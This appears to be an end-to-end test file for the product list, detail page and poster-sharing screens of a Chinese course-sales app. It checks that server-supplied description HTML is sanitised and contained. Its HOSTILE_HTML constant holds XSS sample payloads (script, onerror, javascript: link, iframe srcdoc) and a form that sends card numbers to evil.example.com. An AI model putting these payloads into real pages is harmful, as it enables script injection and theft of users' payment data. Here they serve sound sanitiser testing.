/*
 * Takes the goods screens from the list through the detail to the posters, and reads the dev
 * server's request log to tell a fresh request from a list that was merely kept. The server's
 * state is changed along the way, always before the request that is to be affected: a failing
 * page, a failing detail, or descriptions with markup that the page has to strip or contain. Wheel
 * and raw touch input stand in for the user's hand where scrolling or swiping itself is under
 * test.
 */
import { readFileSync } from 'node:fs';
import { expect, test } from 'vitest';
import { answerWith } from '../devserver/ops/catalogue';
import { GOODS_DESCRIPTIONS } from '../devserver/ops/goods';
import { signInStaff, still, topName } from './signed_in';
import { finger, setupApp } from './support';

const app = setupApp();

const page = (route: string) => app.page.locator(`[data-route="${route}"]`);
// What a server could send as a description: script, handlers, a javascript: link, a framed script, a form.
const HOSTILE_HTML = [
  '<p>课程由<strong>十年教龄</strong>的主讲老师授课，含全程直播与录播回放。</p>',
  '<script>window.__goodsHacked = true;</script>',
  '<p><img src="x" onerror="window.__goodsHacked = true"> 报名即送配套讲义。</p>',
  '<p><a href="javascript:window.__goodsHacked = true">点此领取优惠</a></p>',
  '<iframe srcdoc="<script>parent.__goodsHacked = true</script>"></iframe>',
  '<form action="https://evil.example.com/steal"><input name="card" placeholder="银行卡号"></form>',
  '<p>更多介绍见 <a href="https://www.example.com/course/intro">课程官网</a>。</p>',
].join('');
/**
 * Turns the logged requests for one path into page and search word. Lists name the word
 * differently, so `goodsName` is read when `keyword` is null or undefined. Both values become
 * text, which lets the tests compare them without minding their logged type.
 */
const asked = (path: string) => app.server.state.log.filter((l) => l.path === path).map((l) => ({ page: String(l.params.page), search: String(l.params.keyword ?? l.params.goodsName) }));

/** Scrolls the list with the mouse wheel to its end. */
async function wheelToEnd() {
  // The wheel acts on whatever lies under the pointer, so it is placed over the list first. A
  // distance beyond the end simply stops there.
  await app.page.mouse.move(187, 600);
  await app.page.mouse.wheel(0, 4000);
}

/** A one-finger swipe to the left over the carousel at height y (the carousel follows touch only). */
async function swipeLeft(y: number) {
  // Sends touch events through the browser's debugging protocol, as mouse input would not move the
  // carousel.
  const cdp = await app.context.newCDPSession(app.page);
  const at = (x: number) => [{ x, y }];
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: at(320) });
  // Eight steps of 30 bring the finger from x 320 to x 80; a single jump would not look like a
  // drag.
  for (let i = 1; i <= 8; i++) await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: at(320 - i * 30) });
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
  await cdp.detach();
  // Lets the carousel settle, so that a following swipe or save meets a poster at rest.
  await app.page.waitForTimeout(600);
}

/** Saves the poster in view; the downloaded picture's text. */
async function savedPoster(): Promise<string> {
  // Registered before the click, or a quick download could be missed.
  const download = app.page.waitForEvent('download');
  await app.page.getByRole('dialog', { name: '海报分享' }).getByRole('button', { name: '生成图片' }).click();
  // Reading the picture as text works because the poster files contain their label as plain
  // characters, such as "海报3".
  return readFileSync((await (await download).path())!, 'utf8');
}

test('the goods page lists by kind, pages, searches, opens a detail and shares its posters', async () => {
  await signInStaff(app);
  const tab = page('/mainTab');
  await tab.getByRole('tab', { name: '我的' }).click();
  await tab.getByText('商品分享').click();
  const goods = page('/goods');
  await goods.getByText('共23个商品').waitFor();
  await still(app);
  expect(await goods.getByText('原价：').count()).toBeGreaterThan(0);
  expect(await goods.getByText('售价：').count()).toBeGreaterThan(0);
  await app.shot('goods-list');

  const FACE = 'organization/goods/faceToFace/listFaceToFace';
  await wheelToEnd();
  // The first request was made on opening the page, so one trip to the end makes two.
  await expect.poll(() => asked(FACE).length).toBe(2);
  await still(app);
  await wheelToEnd();
  await expect.poll(() => asked(FACE).length).toBe(3);
  await still(app);
  // 23 goods take three pages: ten, ten and three. Together with the log below this shows that no
  // page was skipped or fetched twice.
  expect(await goods.getByRole('article').count()).toBe(23);
  expect(asked(FACE)).toEqual([
    { page: '1', search: '' },
    { page: '2', search: '' },
    { page: '3', search: '' },
  ]);

  // "实物商品" searches by the goods' name.
  await goods.getByRole('tab', { name: '实物商品' }).click();
  const OFFLINE = 'organization/goods/offlineGoods/listOfflineGoods';
  await goods.getByText('共12个商品').waitFor();
  await still(app);
  // Keeps only the box of the tab on show, should another tab hold one with the same hint.
  const box = goods.getByPlaceholder('请输入商品名称').filter({ visible: true });
  await box.fill('考研');
  await box.press('Enter');
  await goods.getByText('共7个商品').waitFor();
  await still(app);
  await app.shot('goods-offline-search');
  expect(asked(OFFLINE).at(-1)).toEqual({ page: '1', search: '考研' });
  await goods.getByRole('button', { name: '清除' }).click();
  await goods.getByText('共12个商品').waitFor();
  expect(asked(OFFLINE).at(-1)).toEqual({ page: '1', search: '' });
  await still(app);

  // Back on "面授" the list is as it was, without a new request.
  await goods.getByRole('tab', { name: '面授' }).click();
  await still(app);
  expect(asked(FACE)).toHaveLength(3);
  await goods.getByRole('article').first().scrollIntoViewIfNeeded();
  // Must be in place before the goods is opened, as the detail shows the description the server
  // holds at that moment.
  app.server.state.data.set(GOODS_DESCRIPTIONS, new Map([['301001', HOSTILE_HTML]]));
  await goods.getByRole('article', { name: '北京考研数学全程班（面授）' }).getByText('北京考研数学全程班（面授）').click();

  const detail = page('/goodsDetail');
  await detail.getByText('已售 128').waitFor();
  await still(app);
  expect(await detail.getByRole('heading', { name: '商品详情' }).count()).toBe(1);
  expect(await detail.getByText('￥980.00').count()).toBe(1);
  expect(await detail.getByRole('button', { name: /^图片\d$/ }).count()).toBeGreaterThanOrEqual(3);
  // The hostile parts of the description are gone and ran nothing; the https link stays.
  expect(await app.page.evaluate(() => (window as unknown as { __goodsHacked?: boolean }).__goodsHacked)).toBeUndefined();
  expect(await detail.locator('script, form, iframe, [onerror]').count()).toBe(0);
  // The words of the link stay readable, but the attribute is gone: `getAttribute` gives null when
  // it is missing.
  expect(await detail.locator('a', { hasText: '点此领取优惠' }).getAttribute('href')).toBeNull();
  expect(await detail.getByRole('link', { name: '课程官网' }).getAttribute('href')).toBe('https://www.example.com/course/intro');
  await app.shot('goods-detail');

  await detail.getByRole('button', { name: '套餐：内含2种资料' }).click();
  const sheet = app.page.getByRole('list', { name: '套餐资料' });
  await sheet.getByText('课程大纲.pdf').waitFor();
  await app.page.waitForTimeout(600);
  expect(await sheet.locator('[data-file-kind]').evaluateAll((els) => els.map((e) => e.getAttribute('data-file-kind')))).toEqual(['pdf', 'word']);
  await app.shot('goods-materials');
  // A click above the sheet closes it; the pause lets it leave before the share button is pressed.
  await app.page.mouse.click(187, 100);
  await app.page.waitForTimeout(600);

  // The posters: swipe to the last and save it.
  await detail.getByRole('button', { name: '分享', exact: true }).click();
  const posters = app.page.getByRole('dialog', { name: '海报分享' });
  await posters.getByRole('button', { name: '生成图片' }).waitFor();
  await app.page.waitForTimeout(600);
  await app.shot('goods-posters');
  // Each swipe moves on by one poster, so two of them lead from the first to the third.
  await swipeLeft(340);
  await swipeLeft(340);
  await app.shot('goods-posters-swiped');
  expect(await savedPoster()).toContain('海报3');
  await app.page.getByRole('status').getByText('图片已下载').waitFor();
  await still(app);
  // Opened again it starts at the first poster; past the last it wraps round to the first.
  await detail.getByRole('button', { name: '分享', exact: true }).click();
  await posters.getByRole('button', { name: '生成图片' }).waitFor();
  await app.page.waitForTimeout(600);
  // Three swipes over three posters go 1, 2, 3 and back to 1.
  for (let i = 0; i < 3; i++) await swipeLeft(340);
  expect(await savedPoster()).toContain('海报1');
  await still(app);

  // Reading the clipboard back in the page needs this permission.
  await app.context.grantPermissions(['clipboard-read', 'clipboard-write']);
  await detail.getByRole('button', { name: '分享', exact: true }).click();
  await posters.getByRole('button', { name: '复制链接' }).click();
  await app.page.getByRole('status').getByText('复制成功').waitFor();
  expect(await app.page.evaluate(() => navigator.clipboard.readText())).toBe('https://h5.example.com/goods/301001');
  await still(app);

  // A goods without posters offers the plain share choices.
  await app.page.evaluate(() => (window as unknown as { __corvane: { Nav: { back(): void } } }).__corvane.Nav.back());
  await still(app);
  expect(await topName(app)).toBe('/goods');
  await goods.getByRole('article', { name: '成都管理类联考全程班（面授）' }).getByRole('button', { name: '立即分享' }).click();
  await app.page.getByRole('dialog', { name: '分享至' }).waitFor();
  await app.page.waitForTimeout(600);
  await app.shot('goods-plain-share');
});

test('a failed next page can be asked for again; a failed detail keeps the page empty', async () => {
  await signInStaff(app);
  app.server.state.data.set('goods:failPage', 2);
  await app.toNamed('/goods');
  const goods = page('/goods');
  await goods.getByText('共23个商品').waitFor();
  await still(app);
  await wheelToEnd();
  await app.page.getByRole('status').getByText('商品加载失败，请稍后重试').waitFor();
  await still(app);
  // The failed second page leaves the ten goods of the first in place.
  expect(await goods.getByRole('article').count()).toBe(10);
  app.server.state.data.delete('goods:failPage');
  await app.page.mouse.move(187, 600);
  // Moves away from the end first, so that the list arrives there anew and asks for the page
  // again.
  await app.page.mouse.wheel(0, -300);
  await wheelToEnd();
  await expect.poll(() => goods.getByRole('article').count()).toBe(20);

  // Fails one request only, so the switch needs no resetting afterwards.
  app.fail({ kind: 'code', path: 'organization/goods/getOnlyGoodsDetail', code: 4004, desc: '商品不存在或已下架', times: 1 });
  await goods.getByRole('article').first().getByText('北京考研数学全程班（面授）').click();
  const detail = page('/goodsDetail');
  await app.page.getByRole('status').getByText('商品不存在或已下架').waitFor();
  await still(app);
  // Without data the page shows its empty forms: a dash for the sales and a currency sign with no
  // amount.
  expect(await detail.getByText('已售 -').count()).toBe(1);
  expect(await detail.getByText('￥', { exact: true }).count()).toBe(1);
  await detail.getByRole('button', { name: '分享', exact: true }).click();
  await app.page.waitForTimeout(300);
  // With no goods loaded the press must send nothing. The pause before gives a wrong request time
  // to reach the log.
  expect(app.server.state.log.filter((l) => l.path === 'organization/share/getShareInfo')).toHaveLength(0);
});

// A description that tries every way out of its box: covers, pulls, full-screen sizes, a moved block and a kit class.
const ESCAPING_HTML = [
  '<div style="position:fixed; inset:0; z-index:2147483647; background:rgba(255,0,0,.5)">全屏遮罩</div>',
  '<p style="position:absolute; top:-400px; left:0; width:375px; height:200px; z-index:99999; background:#000; color:#fff">顶部横幅</p>',
  '<div style="margin-top:-600px; background:#ff0; height:120px">上移的块</div>',
  '<div style="width:100vw; height:100vh; background:#0f0">满屏块</div>',
  '<div style="transform:translateY(-900px); height:80px; background:#00f">移动的块</div>',
  '<div class="adm-mask" style="background:rgba(0,0,255,.3)">套用遮罩样式</div>',
  ...Array.from({ length: 30 }, (_, i) => `<p style="color:#333; font-size:15px">第${i + 1}段：课程介绍正文。</p>`),
].join('');

test('a description cannot leave its box: the back button and the share button take a finger, the page still scrolls', async () => {
  await signInStaff(app);
  // Replaces the whole answer of the detail request, so it has to be set before the detail is
  // opened.
  answerWith(app.server.state, 'organization/goods/getOnlyGoodsDetail', {
    goodsBaseInfo: { id: 301001, goodsName: '逃逸描述测试课', content: ESCAPING_HTML, goodsType: 'faceToFace', picture: '', price: '99.00', priceType: 'pay' },
    goodsBaseData: { saleAmount: 3 },
    goodsPackageList: [],
    materialInfoList: [],
    containPackageGoodsList: [],
  });
  await app.toNamed('/goods');
  await page('/goods').getByText('共23个商品').waitFor();
  await still(app);
  await app.toNamed('/goodsDetail', { organizationGoodsId: 301001n });
  const detail = page('/goodsDetail');
  await detail.getByText('第30段：课程介绍正文。').waitFor();
  await still(app);
  await app.shot('goods-detail-escaping-description');

  // What lies under the app bar's back and the share button is the app's own control, not the description.
  const back = detail.getByRole('button', { name: '返回' });
  const share = detail.getByRole('button', { name: '分享', exact: true });
  for (const control of [back, share]) {
    // Asks the browser which element is topmost at the control's centre. `contains` accepts the
    // control itself and anything inside it, such as its icon, and is false for null, so a control
    // pushed outside the viewport fails as well.
    expect(await control.evaluate((el) => {
      const r = el.getBoundingClientRect();
      return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2));
    })).toBe(true);
  }
  expect(await detail.getByRole('heading', { name: '商品详情' }).isVisible()).toBe(true);

  // A finger's swipe up over the description scrolls the page.
  const scroller = detail.getByText('第1段：课程介绍正文。').locator('xpath=ancestor::*[contains(@class, "scroll")][1]');
  // Read from the closest ancestor with "scroll" in its class: on XPath's ancestor axis `[1]`
  // counts outwards from the text.
  const before = await scroller.evaluate((el) => el.scrollTop);
  const cdp = await app.context.newCDPSession(app.page);
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: 187, y: 600 }] });
  // Twenty steps of 20 take the finger from y 600 to y 200, with about one frame between them so
  // that the browser follows it as a drag.
  for (let y = 580; y >= 200; y -= 20) {
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x: 187, y }] });
    await app.page.waitForTimeout(16);
  }
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
  await cdp.detach();
  // Asks for more than 200 of the 400 the finger travelled, which leaves room for the distance
  // used up before a drag is recognised.
  await expect.poll(() => scroller.evaluate((el) => el.scrollTop)).toBeGreaterThan(before + 200);
  await app.shot('goods-detail-escaping-description-scrolled');

  // A touch during the fling would only stop it; the back tap waits until the page rests.
  let last = -1;
  // At rest means two equal readings, 200 ms apart. The starting value -1 matches no normal scroll
  // position here, so the first reading alone cannot pass.
  await expect.poll(async () => {
    const now = await scroller.evaluate((el) => el.scrollTop);
    const resting = now === last;
    last = now;
    return resting;
  }, { interval: 200 }).toBe(true);
  await (await finger(app.page)).press(back);
  await expect.poll(() => topName(app)).toBe('/goods');
});
